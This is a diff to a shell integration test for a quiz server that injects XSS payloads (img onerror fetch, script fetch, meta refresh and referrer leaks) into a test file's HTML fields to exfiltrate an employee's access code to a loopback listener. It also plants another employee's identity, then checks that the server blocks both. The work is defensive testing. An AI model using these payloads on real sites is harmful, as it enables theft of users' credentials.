@@ -50,19 +50,37 @@ unset DISPLAY WAYLAND_DISPLAY
 PORT=$(python3 -c 'import socket; s=socket.socket(); s.bind(("127.0.0.1",0)); print(s.getsockname()[1])')
 "$TMP/build/server/QuizaServ/quiza_demo_seed" --settings "$WORK/quiza.ini.xml" "$PORT" > /dev/null
 
-# A test from elsewhere whose header sends the employee's access code to a listener on
-# loopback, and an author's picture that tries the same: the content policy must stop both.
+# A test from elsewhere whose texts try to send the employee's access code to a listener on
+# loopback (main-road.mjs names the ways), with a parameter list of its own naming another
+# employee, and an author's picture that tries the same: none of it may reach the listener.
 LISTEN=$(python3 -c 'import socket; s=socket.socket(); s.bind(("127.0.0.1",0)); print(s.getsockname()[1])')
 EXAM="$WORK/TestBase/Охрана труда/Test_6578F3B27A10C5D2_6578F3B27A10C5D2.xml"
 HOSTILE_ID=6578F3B27A10C5D9
 python3 - "$EXAM" "$WORK/TestBase/Охрана труда/Test_${HOSTILE_ID}_${HOSTILE_ID}.xml" \
   "$HOSTILE_ID" "$LISTEN" << 'PY'
 import sys
+from xml.sax.saxutils import escape
 exam, out, test_id, port = sys.argv[1:]
-payload = (f"&lt;img src=\"x\" onerror=\"fetch('http://127.0.0.1:{port}/?'+location.search)\"&gt;"
-           f"&lt;script&gt;fetch('http://127.0.0.1:{port}/script')&lt;/script&gt;")
+away = f"http://127.0.0.1:{port}"
+def html(element, old, markup):
+    global text
+    before = f'<{element} TextFormat="Text">{old}'
+    assert before in text, before
+    text = text.replace(before, f'<{element} TextFormat="HTML">' + escape(markup), 1)
 text = open(exam, encoding="utf-8").read().replace("6578F3B27A10C5D2", test_id)
-text = text.replace('<HeaderText TextFormat="Text">', '<HeaderText TextFormat="HTML">' + payload, 1)
+html("HeaderText", "", f'<meta name="referrer" content="unsafe-url">'
+     f'<meta http-equiv="refresh" content="1;url={away}/x">'
+     f'<img src="x" onerror="fetch(\'{away}/?\'+location.search)">'
+     f"<script>fetch('{away}/script')</script><p>Описание</p>"
+     f"<meta http-equiv=\"refresh\" content='0;url={away}/d?")
+html("StepText", "По какому номеру",
+     f'<a href="{away}/c" referrerpolicy="unsafe-url">Справка</a> По какому номеру')
+html("StepText", "Что означает красный", "'>Что означает красный")
+html("RatingStepText", "Правила безопасной работы вы знаете хорошо.",
+     f'<b>Правила безопасной работы вы знаете хорошо.</b><img src="{away}/verdict">')
+text = text.replace("</Test>", "<SWebXMLParamList><SWebXMLParam_PersonId>PLANTED001</SWebXMLParam_PersonId>"
+                    "<SWebXMLParam_PersonAuthCode>PLANTCODE</SWebXMLParam_PersonAuthCode>"
+                    "</SWebXMLParamList></Test>")
 open(out, "w", encoding="utf-8").write(text)
 PY
 mkdir -p "$WORK/DocumentRoot/TestData/images"
@@ -110,15 +128,25 @@ fi
 
 ACT=$(node "$NODE_DIR/main-road.mjs" --link "$LINK" --out "$ART" --name "main-road-$ENGINE" \
   --hostile "$HOSTILE_ID" --listen "$LISTEN")
-read -r _ TEST_ID ACT_ID <<< "$ACT"
+read -r _ TEST_ID ACT_ID HOSTILE_ACT_ID <<< "$ACT"
 PERSON_ID=$(sed -n 's/.*PersonId=\([^&]*\).*/\1/p' <<< "$LINK")
+
+# The hostile test's run is stored under the signed-in employee, and nothing under the employee
+# its file named.
+hostile=$(sql "select count(*) from QZ_Act where Person_Id = '$PERSON_ID' and Test_Id = '$HOSTILE_ID' and Act_Id = ${HOSTILE_ACT_ID:-0}")
+planted=$(sql "select count(*) from QZ_Act where Person_Id = 'PLANTED001'")
+echo "hostile run rows: employee's=$hostile planted=$planted"
+[ "$hostile" = 1 ] && [ "$planted" = 0 ] || {
+  echo "the hostile test's run is not stored under the signed-in employee" >&2
+  exit 1
+}
 
 # The act and its rows: one act, the five answered questions (one skipped), the chosen answers
 # and the scale values.
 acts=$(sql "select count(*) from QZ_Act where Person_Id = '$PERSON_ID' and Test_Id = '$TEST_ID' and Act_Id = $ACT_ID")
-steps=$(sql "select count(*) from QZ_ActStep where Person_Id = '$PERSON_ID' and Act_Id = $ACT_ID")
-answers=$(sql "select count(*) from QZ_ActStepAnswer where Person_Id = '$PERSON_ID' and Act_Id = $ACT_ID")
-value=$(sql "select ActRating_Value from QZ_ActResult where Person_Id = '$PERSON_ID' and Act_Id = $ACT_ID and TestRating_Id = '1'")
+steps=$(sql "select count(*) from QZ_ActStep where Person_Id = '$PERSON_ID' and Test_Id = '$TEST_ID' and Act_Id = $ACT_ID")
+answers=$(sql "select count(*) from QZ_ActStepAnswer where Person_Id = '$PERSON_ID' and Test_Id = '$TEST_ID' and Act_Id = $ACT_ID")
+value=$(sql "select ActRating_Value from QZ_ActResult where Person_Id = '$PERSON_ID' and Test_Id = '$TEST_ID' and Act_Id = $ACT_ID and TestRating_Id = '1'")
 echo "act rows: acts=$acts steps=$steps answers=$answers scale1=$value"
 [ "$acts" = 1 ] && [ "$steps" -ge 4 ] && [ "$answers" -ge 4 ] && [ "$value" = 5 ] || {
   echo "the act rows are not as expected" >&2
